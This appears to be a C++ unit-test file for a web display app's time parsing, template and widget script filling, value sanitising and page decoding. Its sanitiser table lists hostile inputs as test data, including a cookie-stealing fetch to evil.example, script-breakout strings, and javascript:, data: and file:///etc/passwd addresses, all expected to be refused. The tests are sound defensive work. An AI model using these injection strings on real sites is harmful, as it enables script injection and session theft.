/*
 * Checks the rules for times and texts behind the web screens by calling static functions and
 * comparing results, with no view, timer or network. It covers how a duration text becomes
 * seconds, how list and style data enter a template script, how backend values enter a widget
 * script, and how a fetched answer is decoded. Expected documents are compared whole, spaces and
 * line breaks included, so a change of layout alone fails here.
 */
#include <gtest/gtest.h>

#include <QString>

#include "core/web/page_getter.h"
#include "core/web/template_document.h"
#include "core/web/web_display_time.h"
#include "core/web/widget_page.h"

namespace talvo {
namespace {

using std::chrono::seconds;

// One duration text and the seconds it gives for each kind. Templates and web pages share a column
// because one function serves both.
struct DisplayTimeCase {
    const char* duration;
    int templateOrWeb;
    int youtube;
    int pdfPage;
};

class DisplayTimes : public ::testing::TestWithParam<DisplayTimeCase> {};

TEST_P(DisplayTimes, FollowTheRulesOfEachKind) {
    const DisplayTimeCase& c = GetParam();
    const QString duration = QString::fromUtf8(c.duration);
    EXPECT_EQ(WebDisplayTime::templateOrWebPage(duration), seconds(c.templateOrWeb));
    EXPECT_EQ(WebDisplayTime::youtube(duration), seconds(c.youtube));
    EXPECT_EQ(WebDisplayTime::pdfPage(duration), seconds(c.pdfPage));
}

// A text that is not a whole number above zero gives 60 s for web and YouTube and 5 s for a PDF
// page. Web pages also refuse whole numbers below 6, so "3" gives 60 there but stays 3 for the
// other two. The PDF result for "5" equals its fallback, so it is the rows "3" and "6" that show
// the number is really read.
INSTANTIATE_TEST_SUITE_P(
    Durations, DisplayTimes,
    ::testing::Values(DisplayTimeCase{"3", 60, 3, 3},       // below 6: web only falls back
                      DisplayTimeCase{"5", 60, 5, 5},       //
                      DisplayTimeCase{"6", 6, 6, 6},        // the web lower bound itself
                      DisplayTimeCase{"45.0", 45, 45, 45},  // a whole number written as decimal
                      DisplayTimeCase{"7.5", 60, 60, 5},    // not whole
                      DisplayTimeCase{"abc", 60, 60, 5},    //
                      DisplayTimeCase{"", 60, 60, 5},       //
                      DisplayTimeCase{"0", 60, 60, 5},      // would end at once
                      DisplayTimeCase{"-10", 60, 60, 5}));

TEST(TemplateDocument, RepairsTheMisreadRupeeSign) {
    // The sign U+20B9 is the three bytes E2 82 B9 in UTF-8. Read as Latin-1, each byte turns into
    // a character of its own, which gives this sequence.
    const QString misread = QString(QChar(0x00E2)) + QChar(0x0082) + QChar(0x00B9);
    EXPECT_EQ(TemplateDocument::repairRupee(QStringLiteral("Price: ") + misread + "99, " + misread),
              QStringLiteral("Price: \u20B999, \u20B9"));
    // Only the whole sequence is repaired.
    const QString partial = QString(QChar(0x00E2)) + QChar(0x0082);
    EXPECT_EQ(TemplateDocument::repairRupee(partial), partial);
}

// The name becomes part of the test's name, so it must be unique in the table and hold just
// letters, digits and underscores.
struct FillCase {
    const char* name;
    const char* script;
    const char* templateContent;
    const char* htmlStyle;
    const char* expected;
};

class TemplateFill : public ::testing::TestWithParam<FillCase> {};

TEST_P(TemplateFill, WritesDataAndStyleIntoTheScript) {
    const FillCase& c = GetParam();
    EXPECT_EQ(TemplateDocument::fillScript(QString::fromUtf8(c.script),
                                           QString::fromUtf8(c.templateContent),
                                           QString::fromUtf8(c.htmlStyle)),
              QString::fromUtf8(c.expected));
}

INSTANTIATE_TEST_SUITE_P(
    Cases, TemplateFill,
    ::testing::Values(
        FillCase{
            "EveryOccurrence", "a(display_content); b(display_content); s(display_style);",
            R"([{"n":1}])", R"({"c":"red"})",
            R"(a({"contents": [{"n":1}] }); b({"contents": [{"n":1}] }); s({"style": {"c":"red"}});)"},
        FillCase{
            "ScriptEndInProductText", "var d = display_content;",
            R"([{"name":"</script><script>alert(1)</script>"}])", "",
            R"(var d = {"contents": [{"name":"\u003c/script>\u003cscript>alert(1)\u003c/script>"}] };)"},
        FillCase{"LineSeparators", "var d = display_content;",
                 "[\"a\xE2\x80\xA8"
                 "b\xE2\x80\xA9"
                 "c\"]",
                 "", R"(var d = {"contents": ["a\u2028b\u2029c"] };)"},
        FillCase{"EmptyListAndStyle", "f(display_content, display_style);", "", "",
                 R"(f({"contents": [] }, {"style": {}});)"},
        FillCase{"NullListAndStyle", "f(display_content, display_style);", " null ", "null",
                 R"(f({"contents": [] }, {"style": {}});)"}),
    [](const ::testing::TestParamInfo<FillCase>& param) { return param.param.name; });

// The page text arrives with body and html still open; compose() puts the script after it and then
// closes both. A page that closed them itself would get the closing tags twice.
TEST(TemplateDocument, ComposesTheDocumentExactly) {
    EXPECT_EQ(
        TemplateDocument::compose(QStringLiteral("<html><body><p>x</p>"), QStringLiteral("go();")),
        QStringLiteral("  <html><body><p>x</p>\n  <script>\n  go();\n  </script>\n"
                       "  </body>\n  </html>\n  "));
}

// The script names every placeholder and the row has a value for each, so a word left standing
// shows that the widget kind does not use it, not that its value was empty.
TEST(WidgetPage, ReplacesPlaceholdersInOrderForEachKind) {
    ContentModel row;
    row.latitude = QStringLiteral("12.5");
    row.longitude = QStringLiteral("77.1");
    row.temperature = QStringLiteral("text_color");  // holds a later placeholder word
    row.backgroundColor = QStringLiteral("#000");
    row.textColor = QStringLiteral("#fff");
    row.duration = QStringLiteral("9");
    row.rssDisplayType = QStringLiteral("ticker");
    row.rssFeedUrl = QStringLiteral("https://feed.example/rss");
    const QString script = QStringLiteral(
        "latitude,latitude,latitude|longitude|temperature|background_color|text_color|"
        "duration|rss_display_type|rss_feed_url");

    // Shows that replacement runs one word after another over the whole script: "temperature"
    // first becomes "text_color", and the later pass for text_color turns that into "#fff".
    // Changing the order would change this result.
    EXPECT_EQ(WidgetPage::fillScript(WidgetKind::Weather, script, row),
              QStringLiteral("12.5,12.5,12.5|77.1|#fff|#000|#fff|"
                             "duration|rss_display_type|rss_feed_url"));
    // The clock differs from the weather widget in one word: it leaves "temperature" as it stands.
    EXPECT_EQ(WidgetPage::fillScript(WidgetKind::Clock, script, row),
              QStringLiteral("12.5,12.5,12.5|77.1|temperature|#000|#fff|"
                             "duration|rss_display_type|rss_feed_url"));
    // The feed widget fills the last three words and leaves the place and colour words alone.
    EXPECT_EQ(WidgetPage::fillScript(WidgetKind::Rss, script, row),
              QStringLiteral("latitude,latitude,latitude|longitude|temperature|background_color|"
                             "text_color|9|ticker|https://feed.example/rss"));
}

// Values from the backend reach the page's script only as values of their kind: nothing else can
// end a text of the script or add script of its own.
TEST(WidgetPage, WritesOnlyValuesOfTheirKindIntoTheScript) {
    // An empty written text means that the value was refused.
    struct Case {
        PlaceholderValue kind;
        const char* value;
        const char* written;
    };
    // A bad value is dropped whole, not cut at the first wrong character: "12.5;fetch(..." gives
    // "" and not "12.5". Spaces around a number are trimmed, while "1e308" and "NaN" are refused
    // although a number parser may accept them. In an address an apostrophe becomes %27 and an
    // existing %22 is not encoded again, but a raw double quote refuses the address. Schemes other
    // than https in this table, such as file and data, give nothing.
    const Case cases[] = {
        {PlaceholderValue::Number, "12.5", "12.5"},
        {PlaceholderValue::Number, " -77.25 ", "-77.25"},
        {PlaceholderValue::Number, "12.5;fetch('https://evil.example/'+document.cookie)", ""},
        {PlaceholderValue::Number, "1e308", ""},
        {PlaceholderValue::Number, "NaN", ""},
        {PlaceholderValue::Colour, "#ff8000", "#ff8000"},
        {PlaceholderValue::Colour, "#fff", "#fff"},
        {PlaceholderValue::Colour, "rgba(255, 128, 0, 0.5)", "rgba(255, 128, 0, 0.5)"},
        {PlaceholderValue::Colour, "steelblue", "steelblue"},
        {PlaceholderValue::Colour, "red';alert(1);'", ""},
        {PlaceholderValue::Colour, "red</script><script>alert(1)</script>", ""},
        {PlaceholderValue::Colour, "url(https://evil.example/x.png)", ""},
        {PlaceholderValue::WebAddress, "https://feed.example/rss?x=1&y=2",
         "https://feed.example/rss?x=1&y=2"},
        {PlaceholderValue::WebAddress, "https://feed.example/a'b%22c",
         "https://feed.example/a%27b%22c"},
        {PlaceholderValue::WebAddress, "https://feed.example/a\"+alert(1)+\"", ""},
        {PlaceholderValue::WebAddress, "javascript:alert(1)", ""},
        {PlaceholderValue::WebAddress, "file:///etc/passwd", ""},
        {PlaceholderValue::WebAddress, "data:text/html,<script>alert(1)</script>", ""},
        {PlaceholderValue::Word, "celsius", "celsius"},
        {PlaceholderValue::Word, "°C", "°C"},
        {PlaceholderValue::Word, "#0000ff", "#0000ff"},
        {PlaceholderValue::Word, "ticker'); alert(1); ('", ""},
        {PlaceholderValue::Word, "a<b", ""},
    };
    for (const Case& c : cases) {
        // The streamed value names the failing row, since all rows share this one expectation and
        // the loop goes on after a failure.
        EXPECT_EQ(WidgetPage::safeValue(c.kind, QString::fromUtf8(c.value)),
                  QString::fromUtf8(c.written))
            << c.value;
    }

    // Runs the same filter through fillScript(): the refused latitude and background colour leave
    // their places empty, while the good values beside them are still written.
    ContentModel row;
    row.latitude = QStringLiteral("1;alert(1)");
    row.longitude = QStringLiteral("77.1");
    row.backgroundColor = QStringLiteral("red'-alert(1)-'");
    row.textColor = QStringLiteral("#000");
    EXPECT_EQ(WidgetPage::fillScript(WidgetKind::Clock,
                                     QStringLiteral("go(latitude, longitude, 'background_color', "
                                                    "'text_color');"),
                                     row),
              QStringLiteral("go(, 77.1, '', '#000');"));
}

TEST(WidgetPage, NoticesAndDocument) {
    // The first flag stands for the HTML and the second for the script; with neither set there is
    // no notice at all.
    EXPECT_EQ(WidgetPage::noticeFor(true, true), QStringLiteral("Error getting HTML & JS"));
    EXPECT_EQ(WidgetPage::noticeFor(true, false), QStringLiteral("Error getting HTML"));
    EXPECT_EQ(WidgetPage::noticeFor(false, true), QStringLiteral("Error getting JS"));
    EXPECT_EQ(WidgetPage::noticeFor(false, false), QString());
    EXPECT_EQ(WidgetPage::compose(QStringLiteral("<div>p</div>"), QStringLiteral("s();")),
              QStringLiteral("      <div>p</div>\n      <script type=\"text/javascript\">\n"
                             "      s();\n      </script>\n    "));
    EXPECT_EQ(WidgetPage::pageKey(WidgetKind::Clock), QStringLiteral("htmlClock"));
    EXPECT_EQ(WidgetPage::scriptKey(WidgetKind::Rss), QStringLiteral("jsRss"));
    EXPECT_EQ(WidgetPage::scriptKey(WidgetKind::Weather), QStringLiteral("jsWeather"));
}

TEST(PageAnswer, DecodesOnlyGoodAnswers) {
    PageAnswer answer{true, 200, QByteArray("caf\xC3\xA9"), {}, {}};
    // The bytes C3 A9 are one character, U+00E9, in UTF-8 but two, U+00C3 and U+00A9, in Latin-1.
    // The same body therefore decodes differently until a charset is declared.
    EXPECT_EQ(answer.utf8Text(), QStringLiteral("caf\u00E9"));
    EXPECT_EQ(answer.declaredText(), QStringLiteral("caf\u00C3\u00A9"));  // no charset: Latin-1
    answer.charset = QStringLiteral("UTF-8");
    EXPECT_EQ(answer.declaredText(), QStringLiteral("caf\u00E9"));

    // FF and FE cannot occur in valid UTF-8. The result is no value rather than a text with
    // replacement characters, so a caller can tell a bad body from an empty one.
    const PageAnswer malformed{true, 200, QByteArray("bad \xFF\xFE"), {}, {}};
    EXPECT_FALSE(malformed.utf8Text().has_value());
    // The body is valid text, but the status is not a good one, so neither reader hands out the
    // server's error page as content. utf8Text() gives no value and declaredText() an empty
    // string.
    const PageAnswer notFound{true, 404, QByteArray("<h1>missing</h1>"), {}, {}};
    EXPECT_FALSE(notFound.utf8Text().has_value());
    EXPECT_EQ(notFound.declaredText(), QString());
}

}  // namespace
}  // namespace talvo
